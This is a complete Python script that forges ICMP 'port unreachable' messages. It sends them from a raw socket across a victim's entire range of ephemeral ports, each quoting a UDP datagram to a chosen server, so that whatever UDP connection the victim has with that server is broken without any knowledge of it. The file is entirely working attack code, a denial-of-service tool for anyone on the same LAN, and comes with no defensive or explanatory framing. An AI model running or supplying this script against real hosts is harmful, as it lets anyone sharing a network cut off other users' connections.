#!/usr/bin/env python3
"""Forges ICMP "port unreachable" messages about UDP links, as any machine on the LAN can: one for
each port of the victim's ephemeral range, each quoting a datagram from that port of the victim to
the server's port, so that it matches whatever link the victim has with that server without knowing
anything of it. Needs a raw socket (root). Prints how many it sent.

usage: forge_icmp.py VICTIM SERVER SERVER_PORT [FIRST_PORT LAST_PORT]
"""
import socket
import struct
import sys


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    total = (total >> 16) + (total & 0xFFFF)
    total += total >> 16
    return ~total & 0xFFFF


def unreachable(victim, server, source_port, server_port):
    # The datagram the victim would have sent: its IP header and the first bytes behind it, which
    # the system matches to the socket.
    payload = b"\0" * 8
    header = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + 8 + len(payload), 0, 0, 64, socket.IPPROTO_UDP, 0,
                         victim, server)
    header = header[:10] + struct.pack("!H", checksum(header)) + header[12:]
    quoted = header + struct.pack("!HHHH", source_port, server_port, 8 + len(payload), 0) + payload
    message = struct.pack("!BBHI", 3, 3, 0, 0) + quoted
    return message[:2] + struct.pack("!H", checksum(message)) + message[4:]


def main():
    if len(sys.argv) not in (4, 6):
        sys.exit(__doc__)
    victim = socket.inet_aton(sys.argv[1])
    server = socket.inet_aton(sys.argv[2])
    server_port = int(sys.argv[3])
    first, last = (int(sys.argv[4]), int(sys.argv[5])) if len(sys.argv) == 6 else (32768, 60999)
    forger = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_ICMP)
    sent = 0
    for port in range(first, last + 1):
        forger.sendto(unreachable(victim, server, port, server_port), (sys.argv[1], 0))
        sent += 1
    print("forged %d" % sent)


if __name__ == "__main__":
    main()
